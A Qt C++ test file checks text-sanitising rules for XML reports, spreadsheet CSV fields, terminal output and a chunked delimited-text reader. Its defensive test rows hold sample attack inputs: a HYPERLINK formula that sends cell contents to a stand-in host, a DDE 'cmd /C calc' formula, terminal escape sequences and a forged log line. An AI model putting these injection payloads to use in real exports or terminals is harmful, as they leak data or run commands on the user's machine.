// The rules of text that leaves the program or enters a report: which
// characters a report file can hold, what a spreadsheet cell and a terminal
// line are given, and the reading of delimited text a piece at a time.

#include "rules/delimited_text.h"
#include "rules/xml_characters.h"

#include <QtTest>

using namespace qvx;

namespace {

// Builds a QString from raw UTF-16 code units, so rows can hold NUL, which would end a C string
// literal, and lone surrogates, which UTF-8 source cannot express.
QString chars(std::initializer_list<char16_t> units)
{
    QString s;
    for (const char16_t u : units)
        s += QChar(u);
    return s;
}

} // namespace

class TestTextRules : public QObject
{
    Q_OBJECT

private slots:
    void xmlForbidden_data();
    void xmlForbidden();
    void spreadsheetCsvField_data();
    void spreadsheetCsvField();
    void terminalText_data();
    void terminalText();
    void delimitedReader_anyCutGivesTheSameRecords_data();
    void delimitedReader_anyCutGivesTheSameRecords();
};

void TestTextRules::xmlForbidden_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<int>("at"); // -1: every character is allowed
    QTest::addColumn<QString>("name");
    QTest::addColumn<QString>("replaced");
    QTest::addColumn<QString>("dropped");

    // replaceXmlForbidden puts U+FFFD in place of each forbidden code unit, where dropXmlForbidden
    // removes it.
    const QString fffd(QChar(QChar::ReplacementCharacter));
    const QString emoji = QString::fromUtf8("\xF0\x9F\x8F\xA6"); // U+1F3E6, a surrogate pair
    QTest::newRow("plain text, tab and line ends")
        << QStringLiteral("Main St\t1\r\n2") << -1 << QString() << QStringLiteral("Main St\t1\r\n2")
        << QStringLiteral("Main St\t1\r\n2");
    // A surrogate pair, the C1 control 0x9B, DEL and U+FFFD are all allowed; the refused rows
    // below hold C0 controls other than tab, CR and LF, U+FFFE, U+FFFF and unpaired surrogates.
    QTest::newRow("beyond the basic plane, C1 and DEL are allowed")
        << emoji + chars({0x9b, 0x7f, 0xfffd}) << -1 << QString() << emoji + chars({0x9b, 0x7f, 0xfffd})
        << emoji + chars({0x9b, 0x7f, 0xfffd});
    QTest::newRow("NUL") << chars({'a', 0, 'b'}) << 1 << "U+0000"
                         << "a" + fffd + "b"
                         << "ab";
    QTest::newRow("vertical tab and form feed")
        << chars({0x0b, 'x', 0x0c}) << 0 << "U+000B" << fffd + "x" + fffd << "x";
    QTest::newRow("ESC") << chars({'x', 0x1b, '[', 'm'}) << 1 << "U+001B"
                         << "x" + fffd + "[m"
                         << "x[m";
    // at and name report only the first forbidden unit, U+FFFE at index 1, but replacing and
    // dropping act on both.
    QTest::newRow("U+FFFE and U+FFFF") << chars({'A', 0xfffe, 0xffff}) << 1 << "U+FFFE"
                                       << "A" + fffd + fffd << "A";
    QTest::newRow("a lone high surrogate") << chars({'A', 0xd83c, 'B'}) << 1 << "U+D83C"
                                           << "A" + fffd + "B"
                                           << "AB";
    // Indexes count UTF-16 units: the pair fills 0 and 1, so the unpaired low surrogate after it
    // is at 2.
    QTest::newRow("a lone low surrogate after a pair")
        << emoji + chars({0xdfe6}) << 2 << "U+DFE6" << emoji + fffd << emoji;
    QTest::newRow("a high surrogate at the end") << chars({'A', 0xd83c}) << 1 << "U+D83C"
                                                 << "A" + fffd << "A";
}

void TestTextRules::xmlForbidden()
{
    QFETCH(QString, text);
    QFETCH(int, at);
    QFETCH(QString, name);
    QFETCH(QString, replaced);
    QFETCH(QString, dropped);

    const XmlForbidden found = firstXmlForbidden(text);
    QCOMPARE(int(found.at), at);
    // An XmlForbidden is true exactly when at is not negative, and xmlAllowsAll gives the
    // opposite.
    QCOMPARE(bool(found), at >= 0);
    QCOMPARE(xmlAllowsAll(text), at < 0);
    if (found)
        QCOMPARE(found.name(), name);
    QCOMPARE(replaceXmlForbidden(text), replaced);
    QCOMPARE(dropXmlForbidden(text), dropped);
    // The replaced text must always pass xmlAllowsAll, so U+FFFD itself must never count as
    // forbidden.
    QVERIFY(xmlAllowsAll(replaceXmlForbidden(text)));
}

void TestTextRules::spreadsheetCsvField_data()
{
    QTest::addColumn<QString>("value");
    QTest::addColumn<QString>("written");

    QTest::newRow("plain") << "Harbor CU"
                           << "Harbor CU";
    QTest::newRow("empty") << ""
                           << "";
    // A first character of =, @, +, -, tab or CR earns a leading apostrophe; quoting then follows
    // the usual rule, so this value, holding quotes and a comma, is wrapped in quotes with each
    // inner quote doubled.
    QTest::newRow("a formula") << "=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")"
                               << "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"Click\"\")\"";
    QTest::newRow("@, + and -") << "@SUM(1+1)*cmd|' /C calc'!A0"
                                << "'@SUM(1+1)*cmd|' /C calc'!A0";
    QTest::newRow("plus") << "+1 555 0100"
                          << "'+1 555 0100";
    QTest::newRow("minus") << "-2+3"
                           << "'-2+3";
    QTest::newRow("tab first") << "\t=1+1"
                               << "'\t=1+1";
    // A carriage return forces quoting, so the prefixed value ends up inside quotes.
    QTest::newRow("carriage return first") << "\r=1+1"
                                           << "\"'\r=1+1\"";
    QTest::newRow("formula characters inside are left") << "Smith = Jones"
                                                        << "Smith = Jones";
    // Only the first character counts: a leading blank adds no apostrophe yet still causes
    // quoting, and an equals sign later is left alone.
    QTest::newRow("blank first, quoted as before") << " =1"
                                                   << "\" =1\"";
}

void TestTextRules::spreadsheetCsvField()
{
    QFETCH(QString, value);
    QFETCH(QString, written);
    QCOMPARE(qvx::spreadsheetCsvField(value), written);
    // The exact writer keeps what it is given, for lists read back by a program.
    QCOMPARE(csvField(value).startsWith(QLatin1Char('\'')), false);
}

void TestTextRules::terminalText_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("shown");

    QTest::newRow("plain") << "Harbor CU"
                           << "Harbor CU";
    // Each line break, CR LF, LF, a lone CR, U+2028 or U+2029, becomes " / ", with CR LF as one
    // break, so a value cannot pose as several output lines.
    QTest::newRow("a forged line") << "Harbor\r\nOfficials\n  removed: Everyone"
                                   << "Harbor / Officials /   removed: Everyone";
    // Other controls, C0, DEL, C1 and the right-to-left override alike, appear as backslash, x and
    // lower-case hex of the unit, two digits for ESC but four for U+202E, so escape sequences
    // reach the terminal as visible text.
    QTest::newRow("ESC, DEL and the C1 CSI")
        << chars({'a', 0x1b, '[', '2', 'J', 0x7f, 0x9b, '3', '1', 'm'}) << "a\\x1b[2J\\x7f\\x9b31m";
    QTest::newRow("lone CR, tab, NUL") << chars({'a', '\r', 'b', '\t', 'c', 0}) << "a / b\\x09c\\x00";
    QTest::newRow("line and paragraph separators") << chars({'a', 0x2028, 'b', 0x2029, 'c'}) << "a / b / c";
    QTest::newRow("a right-to-left override") << chars({'a', 0x202e, 'b'}) << "a\\x202eb";
    QTest::newRow("letters beyond ASCII stay") << QString::fromUtf8("Caf\xC3\xA9 \xE2\x80\x93 Ünïcødé")
                                               << QString::fromUtf8("Caf\xC3\xA9 \xE2\x80\x93 Ünïcødé");
}

void TestTextRules::terminalText()
{
    QFETCH(QString, text);
    QFETCH(QString, shown);
    QCOMPARE(qvx::terminalText(text), shown);
}

void TestTextRules::delimitedReader_anyCutGivesTheSameRecords_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QChar>("separator");

    // Starts with a byte-order mark and mixes CR LF, lone CR and lone LF ends, doubled quotes, a
    // quoted line break, empty quoted fields, a blank line, empty cells and a last line with no
    // end, so cuts land inside each.
    QTest::newRow("CSV with every kind of line end and quoting") << QString::fromUtf8("\xEF\xBB\xBF"
                                                                                      "a,\"b,\"\"c\"\"\",d\r\n"
                                                                                      "\"two\r\nlines\",\"\"\r"
                                                                                      "\"\"\n"
                                                                                      "\n"
                                                                                      ",,\r\n"
                                                                                      "Caf\xC3\xA9,x\"y,\"end\"")
                                                                 << QChar(u',');
    QTest::newRow("tab-separated") << QStringLiteral("Lee\tAnn\r\nKim\t\"B\to\"\n\"x\"\"\"\ty") << QChar(u'\t');
    // These malformed rows exercise failure; whether they fail is taken from readDelimited on the
    // whole text, not fixed in the row.
    QTest::newRow("a quote never closed") << QStringLiteral("a,b\n\"c,\nd\n") << QChar(u',');
    QTest::newRow("text after a closing quote") << QStringLiteral("a\n\"b\"c,d\n") << QChar(u',');
}

// However the text is cut into pieces (a CR LF, a doubled quote, a byte-order
// mark cut in two), the records, their lines and the failure are those of the
// whole text read at once.
void TestTextRules::delimitedReader_anyCutGivesTheSameRecords()
{
    QFETCH(QString, text);
    QFETCH(QChar, separator);

    QList<DelimitedRecord> whole;
    DelimitedProblem wholeProblem;
    const bool wholeOk = readDelimited(text, separator, whole, wholeProblem);

    // cut and second split the text into three pieces, any of which may be empty, as when cut is 0
    // or second equals the size; second steps by 3, so for each first cut only every third second
    // cut is tried.
    for (qsizetype cut = 0; cut <= text.size(); ++cut) {
        for (qsizetype second = cut; second <= text.size(); second += 3) {
            DelimitedReader reader(separator);
            QList<DelimitedRecord> got;
            // A fresh reader per split carries no state between runs; the && chain stops at the
            // first failing read, so finish runs only after all three pieces were accepted, and ok
            // must equal the whole-text result either way.
            const bool ok = reader.read(QStringView(text).first(cut), got) &&
                            reader.read(QStringView(text).sliced(cut, second - cut), got) &&
                            reader.read(QStringView(text).sliced(second), got) && reader.finish(got);
            QCOMPARE(ok, wholeOk);
            QCOMPARE(got.size(), whole.size());
            for (qsizetype i = 0; i < got.size(); ++i) {
                QCOMPARE(got[i].line, whole[i].line);
                QCOMPARE(got[i].cells, whole[i].cells);
            }
            if (!ok) {
                QCOMPARE(reader.problem().line, wholeProblem.line);
                QCOMPARE(reader.problem().kind, wholeProblem.kind);
            }
        }
    }
}

QTEST_GUILESS_MAIN(TestTextRules)
#include "test_text_rules.moc"
